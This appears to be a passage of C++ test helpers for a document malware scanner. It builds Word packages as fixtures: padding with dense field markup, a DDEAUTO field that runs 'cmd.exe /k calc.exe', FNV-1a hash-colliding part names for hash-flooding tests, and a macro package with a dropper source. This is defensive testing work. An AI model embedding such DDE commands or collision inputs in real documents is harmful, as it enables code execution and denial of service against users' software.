                "<w:document xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\"><w:body>"
                "<w:p><w:r><w:t>Quarterly figures</w:t></w:r></w:p>" +
                (withField ? field : std::string()) + "<!--" + (runs ? RunsOfLetters(padding) : std::string(padding, ' ')) +
                "--></w:body></w:document>");
  };
  const std::string types =
      costdetail::decl() +
      "<Types xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\">"
      "<Default Extension=\"rels\" ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/>"
      "<Default Extension=\"xml\" ContentType=\"application/xml\"/>"
      "<Override PartName=\"/wd/main.xml\" "
      "ContentType=\"application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml\"/></Types>";
  const std::string rels =
      costdetail::decl() +
      "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
      "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
      "officeDocument\" Target=\"wd/main.xml\"/></Relationships>";
  return costdetail::zipOf({{"[Content_Types].xml", text(types)},
                            {"_rels/.rels", text(rels)},
                            {"word/document.xml", document(!inMain)},
                            {"wd/main.xml", document(inMain)}});
}

// One field in a paragraph of its own, its code in one run between the
// field's begin and end, as Word writes a field.
inline std::string Field(const std::string& code) {
  return "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText xml:space=\"preserve\">" + code +
         "</w:instrText></w:r><w:r><w:fldChar w:fldCharType=\"end\"/></w:r></w:p>";
}

// A document part of `bytes` of cross-reference fields (each a field of its
// own, split over runs as Word writes it, to bookmarks of random names of
// `length` of the first `letters` letters: eight of all 26 pack 25:1 as
// real text does, three of two some 95:1, as far as the ZIP reader lets a
// large part pack), then `last` (a field, or none), in UTF-8, declared in
// `encoding`: the markup the field reading parses at its densest.
inline std::string FieldsDocument(size_t bytes, const std::string& last = "", const std::string& encoding = "UTF-8",
                                  int letters = 26, int length = 8) {
  std::string document = "<?xml version=\"1.0\" encoding=\"" + encoding +
                         "\" standalone=\"yes\"?>\n"
                         "<w:document xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\"><w:body>";
  document.reserve(bytes + 1024);
  uint32_t x = 1;
  while (document.size() < bytes) {
    std::string name;
    for (int i = 0; i < length; ++i) {
      x = x * 1103515245u + 12345u;
      name += char('a' + (x >> 16) % uint32_t(letters));
    }
    document += Field(" REF _Ref" + name + " \\h ");
  }
  document += last;
  document += "</w:body></w:document>";
  return document;
}

// A word-processing package without macros whose document part holds
// `bytes` of such fields (names as FieldsDocument's) and then a DDEAUTO field, the detector's hit, in
// UTF-8 or in UTF-16LE (its declaration saying so, after a byte order
// mark).
inline Bytes FieldsBeforeDdeFieldPackage(size_t bytes, bool utf16, int letters = 26, int length = 8) {
  using costdetail::text;
  std::string document = FieldsDocument(bytes, Field(" DDEAUTO c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" "),
                                        utf16 ? "UTF-16" : "UTF-8", letters, length);
  Bytes part;
  if (utf16) {
    part.reserve(2 * document.size() + 2);
    part.push_back(0xFF);
    part.push_back(0xFE);
    for (char c : document) {
      part.push_back(uint8_t(c));
      part.push_back(0);
    }
  } else {
    part = text(document);
  }
  std::string().swap(document);
  // The OLE-link package without its link: the field is the only threat.
  std::vector<ZipPart> parts;
  for (ZipPart& p : OleLinkPackageParts()) {
    if (p.name == "word/_rels/document.xml.rels") continue;
    if (p.name == "word/document.xml") p.data = std::move(part);
    parts.push_back(std::move(p));
  }
  return costdetail::zipOf(parts);
}

// `count` picture names, all of one length, that 64-bit FNV-1a over the
// name folded to lower case (a hash without a key) takes, in its low 24
// bits, to one value, or (colliding false) as many ordinary ones:
// "word/media/", one of two blocks of four small letters for each of
// log2(count) places (rounded up), ".png". FNV's low bits after a byte
// depend on its low bits before only, so the two blocks of each place are
// any two that take the state there to one state (some 50,000 blocks tried
// find them, and the states soon repeat).
inline std::vector<std::string> FnvCollidingNames(size_t count, bool colliding = true) {
  constexpr uint32_t kMask = 0xFFFFFF;
  auto step = [](uint32_t h, std::string_view s) {
    for (char c : s) h = uint32_t(((h ^ uint8_t(c)) * 1099511628211ull) & kMask);
    return h;
  };
  auto blockOf = [](uint32_t b) {
    return std::string{char('a' + b % 26), char('a' + b / 26 % 26), char('a' + b / 676 % 26), char('a' + b / 17576)};
  };
  const std::string prefix = "word/media/", suffix = ".png";
  size_t places = 1;
  while ((size_t(1) << places) < count) ++places;
  std::vector<std::pair<std::string, std::string>> blocks;
  std::unordered_map<uint32_t, std::pair<std::pair<std::string, std::string>, uint32_t>> found;  // by the state before
  // The blocks tried, by the state each leads to: (state << 32) | (block + 1), 0 free.
  std::vector<uint64_t> tried(size_t(1) << 19);
  uint32_t state = step(uint32_t(1469598103934665603ull & kMask), prefix);
  for (size_t p = 0; p < places; ++p) {
    if (auto it = found.find(state); it != found.end()) {
      blocks.push_back(it->second.first);
      state = it->second.second;
      continue;
    }
    std::fill(tried.begin(), tried.end(), 0);
    const size_t mask = tried.size() - 1;
    bool met = false;
    for (uint32_t b = 0; b < 26 * 26 * 26 * 26 && !met; ++b) {
      const char block[4] = {char('a' + b % 26), char('a' + b / 26 % 26), char('a' + b / 676 % 26),
                             char('a' + b / 17576)};
      const uint32_t next = step(state, std::string_view(block, 4));
      for (size_t at = (next * 2654435761u) & mask;; at = (at + 1) & mask) {
        if (tried[at] == 0) {
          tried[at] = (uint64_t(next) << 32) | (b + 1);
          break;
        }
        if (uint32_t(tried[at] >> 32) != next) continue;
        blocks.push_back({blockOf(uint32_t(tried[at]) - 1), blockOf(b)});
        found.emplace(state, std::make_pair(blocks.back(), next));
        state = next;
        met = true;
        break;
      }
    }
  }
  std::vector<std::string> names;
  names.reserve(count);
  for (size_t i = 0; i < count; ++i) {
    std::string name = prefix;
    if (colliding) {
      for (size_t p = 0; p < blocks.size(); ++p) name += (i >> p) & 1 ? blocks[p].second : blocks[p].first;
    } else {
      const std::string number = std::to_string(i + 1);
      name += "image" + std::string(4 * places - 5 - number.size(), '0') + number;
    }
    names.push_back(name + suffix);
  }
  return names;
}

// The Word macro package with empty pictures of these names beside it.
inline Bytes PicturesNamedPackage(const std::vector<std::string>& names) {
  costdetail::Writer w;
  for (const ZipPart& p : WordMacroPackageParts(DropperSource())) w.member(p.name, p.data);
  for (const std::string& name : names) w.stored(name, {});
  w.finish();
  return w.bytes;
}

}  // namespace sifter::testing
